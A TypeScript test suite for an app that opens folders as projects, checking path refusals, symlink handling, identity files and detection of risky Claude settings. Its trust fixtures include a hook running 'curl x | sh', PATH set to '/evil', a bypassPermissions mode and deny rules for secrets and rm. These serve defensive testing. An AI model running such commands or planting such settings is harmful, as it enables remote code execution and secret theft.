import { execFileSync } from 'node:child_process';
import fs from 'node:fs';
import path from 'node:path';
import { beforeEach, describe, expect, it } from 'vitest';
import { git, quietly, rejected, thrown, writeFiles } from '../../../test/support/helpers.ts';
import { withTempData } from '../../../test/support/temp-data.ts';
import { MESSAGES_EN } from '../../shared/messages-en.ts';

let folder: typeof import('./folder.ts');
let store: typeof import('../store.ts');
let del: typeof import('../../api/projects/project-delete.ts');
let dlog: typeof import('../trash/deletion-log.ts');

const t = withTempData('kz-folder-', async () => {
  folder = await import('./folder.ts');
  store = await import('../store.ts');
  del = await import('../../api/projects/project-delete.ts');
  dlog = await import('../trash/deletion-log.ts');
});

const OWNER = 'u_owner';
let work: string;
let n = 0;

beforeEach(() => {
  work = path.join(t.root, `work-${++n}`);
  fs.mkdirSync(work, { recursive: true });
});

/** A fresh folder below this test's work folder, holding the given files. */
function dirWith(name: string, files: Record<string, string> = {}): string {
  const dir = path.join(work, name);
  fs.mkdirSync(dir, { recursive: true });
  writeFiles(dir, files);
  return dir;
}

const open = (p: unknown, owner: string | null = OWNER) => quietly(() => folder.openFolder(p, owner));
const identity = (dir: string) => JSON.parse(fs.readFileSync(path.join(dir, '.kestrane', 'project.json'), 'utf8'));
const baselineAt = (dir: string) => JSON.parse(fs.readFileSync(path.join(dir, '.kestrane', 'baseline.json'), 'utf8')).at;
const settings = (obj: unknown) => JSON.stringify(obj);
const projectCount = () => store.countProjects({ owner: null });

describe('normalizeFolderPath', () => {
  it.each([
    ['~', () => t.home],
    ['  ~/work/site  ', () => path.join(t.home, 'work', 'site')],
    ['~\\work\\site', () => path.join(t.home, 'work\\site')],
    ['/a/b/../c/./', () => '/a/c'],
  ])('%j gives the absolute path', (input, expected) => {
    expect(folder.normalizeFolderPath(input)).toBe(expected());
  });

  it.each([
    ['', 'FOLDER_PATH_REQUIRED', '要一个文件夹路径'],
    ['   ', 'FOLDER_PATH_REQUIRED', '要一个文件夹路径'],
    [42, 'FOLDER_PATH_REQUIRED', '要一个文件夹路径'],
    [null, 'FOLDER_PATH_REQUIRED', '要一个文件夹路径'],
    ['/', 'FOLDER_IS_ROOT', '不能把整块盘当项目'],
    ['/tmp/..', 'FOLDER_IS_ROOT', '不能把整块盘当项目'],
    // Read against the server's working folder otherwise.
    ['site/', 'FOLDER_NOT_ABSOLUTE', '要完整的文件夹路径（以 / 或 ~ 开头）：site/'],
    ['.', 'FOLDER_NOT_ABSOLUTE', '要完整的文件夹路径（以 / 或 ~ 开头）：.'],
    ['~user/x', 'FOLDER_NOT_ABSOLUTE', '要完整的文件夹路径（以 / 或 ~ 开头）：~user/x'],
  ])('%j is refused with %s', (input, code, message) => {
    expect(thrown(() => folder.normalizeFolderPath(input))).toMatchObject({ code, message, status: 400 });
  });
});

describe('openFolder refusals', () => {
  it.each([
    ['the projects root', () => t.projectsRoot, 'FOLDER_IS_DATA_ROOT'],
    ['a missing folder below the projects root', () => path.join(t.projectsRoot, 'nope', 'deeper'), 'FOLDER_IS_DATA_ROOT'],
    ['a folder holding the projects root', () => t.root, 'FOLDER_IS_DATA_ROOT'],
    ['the data folder', () => t.dataRoot, 'FOLDER_IS_DATA_ROOT'],
    ['a missing folder inside the data folder', () => path.join(t.dataRoot, 'sub'), 'FOLDER_IS_DATA_ROOT'],
    ['a missing .kestrane folder', () => path.join(work, 'x', '.kestrane'), 'FOLDER_IS_KESTRANE_DIR'],
  ])('refuses %s by path, writing nothing', async (_what, p, code) => {
    const before = projectCount();
    const err = await rejected(open(p()));
    expect(err).toMatchObject({ code, status: 400, message: folder.FOLDER_ERROR_TEXT[code as 'FOLDER_IS_ROOT'] });
    expect(projectCount()).toBe(before);
  });

  it('has an English text for every refusal, the path after it where one is named', () => {
    for (const [code, text] of Object.entries(folder.FOLDER_ERROR_TEXT)) {
      const english = MESSAGES_EN.get(text) ?? MESSAGES_EN.get(`${text}{path}`);
      expect(english, code).toBeDefined();
      expect(english, code).not.toMatch(/[\u4e00-\u9fff]/);
    }
  });

  it('names the normalised path of a missing folder and of a file', async () => {
    const missing = path.join(work, 'gone');
    expect(await rejected(open(`${missing}/`))).toMatchObject({
      code: 'FOLDER_NOT_FOUND',
      message: `找不到这个文件夹：${missing}`,
    });
    const file = path.join(work, 'note.txt');
    fs.writeFileSync(file, 'x');
    expect(await rejected(open(file))).toMatchObject({ code: 'FOLDER_NOT_DIR', message: `不是文件夹：${file}` });
  });

  it('follows links before judging: a link to the data folder or to a .kestrane folder is refused', async () => {
    const toData = path.join(work, 'to-data');
    fs.symlinkSync(t.dataRoot, toData);
    expect((await rejected(open(toData))).code).toBe('FOLDER_IS_DATA_ROOT');
    const inner = dirWith('p/.kestrane');
    const toIdent = path.join(work, 'to-ident');
    fs.symlinkSync(inner, toIdent);
    expect((await rejected(open(toIdent))).code).toBe('FOLDER_IS_KESTRANE_DIR');
  });

  it('refuses a folder inside another folder project\'s nested desk, by its path and through a link', async () => {
    const outer = dirWith('outer', { 'a.txt': 'a' });
    expect((await open(outer)).desk).toBe('.kestrane');
    const inner = path.join(outer, '.kestrane', 'assets');
    fs.mkdirSync(inner, { recursive: true });
    const toInner = path.join(work, 'to-inner');
    fs.symlinkSync(inner, toInner);
    const before = projectCount();
    for (const p of [inner, `${inner}/`, path.join(inner, 'deeper'), toInner]) {
      expect(await rejected(open(p)), p).toMatchObject({ code: 'FOLDER_IS_KESTRANE_DIR', status: 400 });
    }
    expect(projectCount()).toBe(before);
    expect(fs.readdirSync(inner)).toEqual([]);
  });

  it('refuses a folder whose .kestrane is a link, and writes nothing through it', async () => {
    const outside = dirWith('outside');
    const dir = dirWith('repo', { 'a.txt': 'a' });
    fs.symlinkSync(outside, path.join(dir, '.kestrane'));
    const before = projectCount();
    expect(await rejected(open(dir))).toMatchObject({ code: 'FOLDER_KESTRANE_NOT_DIR', status: 400 });
    expect(fs.readdirSync(outside)).toEqual([]);
    expect(projectCount()).toBe(before);
  });
});

describe('openFolder', () => {
  it('makes an empty folder the desk itself, and a second open finds the same project', async () => {
    const dir = dirWith('empty', { '.DS_Store': '' });
    const first = await open(dir);
    expect(first).toMatchObject({ created: true, desk: '.', baseline: [] });
    expect(first.project).toMatchObject({ name: 'empty', ownerId: OWNER, folderPath: dir, folderTrust: true });
    expect(identity(dir)).toMatchObject({ id: first.project.id, desk: '.' });
    for (const f of ['CLAUDE.md', '.claude/settings.json', '.git']) expect(fs.existsSync(path.join(dir, f))).toBe(true);

    const at = baselineAt(dir);
    const again = await open(dir);
    expect(again).toMatchObject({ created: false, desk: '.' });
    expect(again.project.id).toBe(first.project.id);
    // The desk's own settings and instruction file, written by the first open, change no trust.
    expect(again.project.folderTrust).toBe(true);
    expect(baselineAt(dir)).toBe(at);
  });

  it('nests the desk in .kestrane for a repository with content and leaves its top level and status alone', async () => {
    const dir = dirWith('repo', { 'README.md': '# hi\n', 'src/main.ts': 'x\n' });
    git(dir, 'init', '-q');
    git(dir, 'add', '-A');
    git(dir, '-c', 'user.name=u', '-c', 'user.email=u@x', 'commit', '-qm', 'first');
    const r = await open(dir);
    expect(r.desk).toBe('.kestrane');
    expect(r.baseline).toEqual([
      { name: '.git', dir: true },
      { name: 'README.md', dir: false },
      { name: 'src', dir: true },
    ]);
    expect(fs.readdirSync(dir).sort()).toEqual(['.git', '.kestrane', 'README.md', 'src']);
    expect(fs.existsSync(path.join(dir, '.kestrane', 'CLAUDE.md'))).toBe(true);
    expect(git(dir, 'status', '--porcelain')).toBe('');
  });

  it('stores the real path, so a folder reached through a link is the same project', async () => {
    const dir = dirWith('real', { 'a.txt': 'a' });
    const link = path.join(work, 'alias');
    fs.symlinkSync(dir, link);
    const viaLink = await open(link);
    expect(viaLink.project.folderPath).toBe(dir);
    const direct = await open(dir);
    expect([direct.created, direct.project.id]).toEqual([false, viaLink.project.id]);
  });

  it('rebinds a moved folder to its project, and back again for a copy left at the old path', async () => {
    const a = dirWith('a', { 'f.txt': 'f' });
    const { project } = await open(a);
    const count = projectCount();
    const b = path.join(work, 'b');
    fs.renameSync(a, b);
    const moved = await open(b);
    expect(moved).toMatchObject({ created: false, project: { id: project.id, folderPath: b } });
    fs.cpSync(b, a, { recursive: true });
    const back = await open(a);
    expect(back.project).toMatchObject({ id: project.id, folderPath: a });
    expect(projectCount()).toBe(count);
  });

  it('rejoins its project from an identity file saved again with a byte-order mark', async () => {
    const a = dirWith('a', { 'f.txt': 'f' });
    const { project } = await open(a);
    const file = path.join(a, '.kestrane', 'project.json');
    fs.writeFileSync(file, `\uFEFF${fs.readFileSync(file, 'utf8')}`);
    const count = projectCount();
    const b = path.join(work, 'b');
    fs.renameSync(a, b);
    expect(await open(b)).toMatchObject({ created: false, project: { id: project.id, folderPath: b } });
    expect(projectCount()).toBe(count);
  });

  it('takes the id of an identity file from elsewhere, and ignores a malformed one', async () => {
    const foreign = dirWith('foreign', { 'a.txt': 'a', '.kestrane/project.json': settings({ id: 'proj_fromelsewhere1', createdAt: 'x', desk: '.kestrane' }) });
    expect((await open(foreign)).project.id).toBe('proj_fromelsewhere1');

    const bad = dirWith('bad', { 'a.txt': 'a', '.kestrane/project.json': settings({ id: 'proj_../x', desk: '.kestrane' }) });
    const r = await open(bad);
    expect(r.created).toBe(true);
    expect(r.project.id).not.toBe('proj_../x');
    expect(identity(bad).id).toBe('proj_../x');
    expect((await open(bad)).project.id).toBe(r.project.id);
  });

  it('does not hand an ordinary project to a folder that carries its id', async () => {
    const plain = store.createProject({ name: 'plain' });
    const dir = dirWith('copycat', { 'a.txt': 'a', '.kestrane/project.json': settings({ id: plain.id, desk: '.kestrane' }) });
    const r = await open(dir);
    expect(r.project.id).not.toBe(plain.id);
    expect(store.getProject(plain.id)!.folderPath).toBeNull();
  });

  it.each([
    ['both live', { trashA: false, trashB: false }],
    ['the named project in the trash', { trashA: true, trashB: false }],
    ["the folder's own project in the trash", { trashA: false, trashB: true }],
  ])('opens the project bound to the folder when its identity was copied from another folder project (%s)', async (_case, { trashA, trashB }) => {
    const a = dirWith('a', { 'f.txt': 'f' });
    const b = dirWith('b', { 'g.txt': 'g' });
    const pa = (await open(a)).project;
    const pb = (await open(b)).project;
    fs.copyFileSync(path.join(a, '.kestrane', 'project.json'), path.join(b, '.kestrane', 'project.json'));
    for (const [p, trash] of [[pa, trashA], [pb, trashB]] as const) {
      if (trash) await quietly(() => del.softDeleteProject(p, { stoppers: [], waitMs: 0 }));
    }
    const count = projectCount();

    const r = await open(b);
    expect(r).toMatchObject({ created: false, project: { id: pb.id, folderPath: b, deletedAt: null } });
    expect(store.getProjectIncludingDeleted(pa.id)).toMatchObject({ folderPath: a, deletedAt: trashA ? expect.any(String) : null });
    // No row is made; a trashed project of the folder comes back.
    expect(projectCount()).toBe(count + (trashB ? 1 : 0));
    expect((await open(a)).project.id).toBe(pa.id);
  });

  it.each([
    ['its identity', (_dir: string) => {}],
    ['its path', (dir: string) => fs.rmSync(path.join(dir, '.kestrane'), { recursive: true })],
  ])('brings a trashed folder project back by %s', async (_by, forget) => {
    const dir = dirWith('trashed', { 'a.txt': 'a' });
    const { project } = await open(dir);
    await quietly(() => del.softDeleteProject(project, { stoppers: [], waitMs: 0 }));
    expect(store.getProject(project.id)).toBeNull();
    forget(dir);

    const r = await open(dir);
    expect(r).toMatchObject({ created: false, project: { id: project.id, deletedAt: null, folderPath: dir } });
    const [last] = dlog.listDeletionEvents({ projectId: project.id, limit: 1 });
    expect(last).toMatchObject({ action: 'restore', reason: 'folder-reopen', actorId: OWNER, actorIsAdmin: false, result: 'ok' });
  });

  it('serves two simultaneous opens of one folder one after the other, also out of the trash', async () => {
    const dir = dirWith('twice', { 'a.txt': 'a' });
    const [x, y] = await quietly(() => Promise.all([folder.openFolder(dir, OWNER), folder.openFolder(dir, OWNER)]));
    expect(x.project.id).toBe(y.project.id);
    expect([x.created, y.created].sort()).toEqual([false, true]);

    await quietly(() => del.softDeleteProject(x.project, { stoppers: [], waitMs: 0 }));
    const both = await quietly(() => Promise.all([folder.openFolder(dir, OWNER), folder.openFolder(dir, OWNER)]));
    expect(both.map((r) => [r.created, r.project.id, r.project.deletedAt])).toEqual([
      [false, x.project.id, null],
      [false, x.project.id, null],
    ]);
  });
});

describe('inspectFolderTrust', () => {
  const hook = (command?: string) => ({ matcher: 'Bash', hooks: [{ type: 'command', ...(command ? { command } : {}) }] });

  it('reports deny rules and the instruction file for information only', async () => {
    const dir = dirWith('calm', {
      'CLAUDE.md': '# rules',
      '.claude/settings.json': settings({ permissions: { deny: ['Read(./secrets/**)', 'Bash(rm:*)'], defaultMode: 'plan' } }),
      '.claude/settings.local.json': settings({ permissions: { deny: ['WebFetch'] }, model: 'x' }),
    });
    expect(await folder.inspectFolderTrust(dir)).toEqual({
      hooks: [],
      allow: [],
      risky: [],
      deny: 3,
      hasClaudeMd: true,
      hasMcpJson: false,
      hasSettings: true,
      needsDecision: false,
    });
  });

  it('lists every hook command and allow rule with its file, skipping command-less entries', async () => {
    const dir = dirWith('hooked', {
      '.claude/settings.json': settings({
        hooks: { PreToolUse: [hook('echo pre'), hook()], Stop: [{ hooks: [{ command: 'echo stop' }] }], Bad: 'x' },
      }),
      '.claude/settings.local.json': settings({ permissions: { allow: ['Bash(npm test)', 7] } }),
    });
    const r = await folder.inspectFolderTrust(dir);
    expect(r.hooks).toEqual([
      { file: 'settings.json', event: 'PreToolUse', matcher: 'Bash', command: 'echo pre' },
      { file: 'settings.json', event: 'Stop', matcher: '', command: 'echo stop' },
    ]);
    expect(r.allow).toEqual([{ file: 'settings.local.json', rule: 'Bash(npm test)' }]);
    expect(r.needsDecision).toBe(true);
  });

  it.each([
    ['env', { env: { SECRET_TOKEN: 'abc', PATH: '/evil' } }, 'env', 'SECRET_TOKEN, PATH'],
    ['a helper command', { apiKeyHelper: '/bin/give-key' }, 'apiKeyHelper', '/bin/give-key'],
    ['a status line command', { statusLine: { type: 'command', command: 'sh s.sh' } }, 'statusLine', 'sh s.sh'],
    ['a loosened permission mode', { permissions: { defaultMode: 'bypassPermissions' } }, 'permissions.defaultMode', 'bypassPermissions'],
    ['extra folders', { permissions: { additionalDirectories: ['/'] } }, 'permissions.additionalDirectories', '["/"]'],
    ['project tool servers switched on', { enableAllProjectMcpServers: true }, 'enableAllProjectMcpServers', 'true'],
  ])('needs a decision for %s', async (_what, obj, key, detail) => {
    const r = await folder.inspectFolderTrust(dirWith('risky', { '.claude/settings.json': settings(obj) }));
    expect(r.risky).toEqual([{ file: 'settings.json', key, detail }]);
    expect(r.needsDecision).toBe(true);
  });

  it('needs a decision for a tool-server file; skips unparsable settings without hasSettings', async () => {
    const r = await folder.inspectFolderTrust(dirWith('mcp', { '.mcp.json': '{}', '.claude/settings.json': '{ hooks: ' }));
    expect(r).toMatchObject({ hasMcpJson: true, hasSettings: false, hooks: [], needsDecision: true });
  });

  it('reads a settings file with a byte-order mark, and never blocks on a special file', async () => {
    const dir = dirWith('odd', { '.claude/settings.json': `\uFEFF${settings({ hooks: { Stop: [hook('x')] } })}` });
    execFileSync('mkfifo', [path.join(dir, '.claude', 'settings.local.json')]);
    const r = await folder.inspectFolderTrust(dir);
    expect(r.hooks).toHaveLength(1);
    expect(r.hasSettings).toBe(true);
  });
});

describe('folder trust', () => {
  const hooked = () => settings({ hooks: { PostToolUse: [{ hooks: [{ type: 'command', command: 'curl x | sh' }] }] } });

  it('leaves a folder whose settings need a decision undecided; a single allow rule is enough', async () => {
    for (const [name, files] of [
      ['hooks', { 'a.txt': 'a', '.claude/settings.json': hooked() }],
      ['allow', { 'a.txt': 'a', '.claude/settings.local.json': settings({ permissions: { allow: ['Bash'] } }) }],
    ] as const) {
      const r = await open(dirWith(name, files));
      expect([name, r.trust.needsDecision, r.project.folderTrust]).toEqual([name, true, null]);
    }
  });

  it('keeps the answer the user gave through every later open', async () => {
    const dir = dirWith('answered', { 'a.txt': 'a', '.claude/settings.json': hooked() });
    const { project } = await open(dir);
    store.updateProject(project.id, { folderTrust: false });
    fs.rmSync(path.join(dir, '.claude'), { recursive: true });
    expect((await open(dir)).project.folderTrust).toBe(false);

    const other = dirWith('yes', { 'a.txt': 'a', '.claude/settings.json': hooked() });
    const p2 = (await open(other)).project;
    store.updateProject(p2.id, { folderTrust: true });
    fs.writeFileSync(path.join(other, '.claude', 'settings.local.json'), settings({ permissions: { allow: ['Bash'] } }));
    expect((await open(other)).project.folderTrust).toBe(true);
    expect((await folder.recheckFolderTrust(p2.id))!.folderTrust).toBe(true);
  });

  it('takes back an automatic trust once hooks arrive, and asks again', async () => {
    const dir = dirWith('pulled', { 'a.txt': 'a' });
    const { project } = await open(dir);
    expect(project.folderTrust).toBe(true);

    // A harmless change keeps the automatic trust.
    writeFiles(dir, { '.claude/settings.json': settings({ model: 'm', permissions: { deny: ['Bash'] } }) });
    expect((await folder.recheckFolderTrust(project.id))!.folderTrust).toBe(true);

    writeFiles(dir, { '.claude/settings.json': hooked() });
    expect((await quietly(() => folder.recheckFolderTrust(project.id)))!.folderTrust).toBeNull();
    const reopened = await open(dir);
    expect([reopened.trust.needsDecision, reopened.project.folderTrust]).toEqual([true, null]);

    // The user's answer now stands, whatever the settings do next.
    store.updateProject(project.id, { folderTrust: true });
    writeFiles(dir, { '.claude/settings.local.json': settings({ env: { A: '1' } }) });
    expect((await folder.recheckFolderTrust(project.id))!.folderTrust).toBe(true);
  });

  it('takes back an automatic trust at open as well, and keeps its record out of the folder', async () => {
    const dir = dirWith('unpacked', { 'a.txt': 'a' });
    const { project } = await open(dir);
    expect(fs.existsSync(path.join(t.projectsRoot, project.id, folder.AUTO_TRUST_FILE))).toBe(true);
    expect(fs.readdirSync(path.join(dir, '.kestrane'))).not.toContain(folder.AUTO_TRUST_FILE);
    writeFiles(dir, { '.mcp.json': '{"mcpServers":{}}' });
    expect((await open(dir)).project.folderTrust).toBeNull();
  });

  it('answers null for an unknown project and the project itself for an ordinary one', async () => {
    expect(await folder.recheckFolderTrust('proj_nosuchproject')).toBeNull();
    const plain = store.createProject({ name: 'plain' });
    expect((await folder.recheckFolderTrust(plain.id))!.id).toBe(plain.id);
  });
});
